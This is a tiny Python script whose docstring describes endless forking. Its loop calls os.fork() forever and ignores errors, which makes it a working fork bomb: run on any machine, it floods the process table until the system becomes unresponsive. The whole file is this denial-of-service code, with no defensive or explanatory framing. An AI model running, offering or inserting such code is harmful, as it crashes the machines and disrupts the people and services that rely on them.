"""Forks without end: every process forks again, whatever fails."""
import os

while True:
    try:
        os.fork()
    except OSError:
        pass
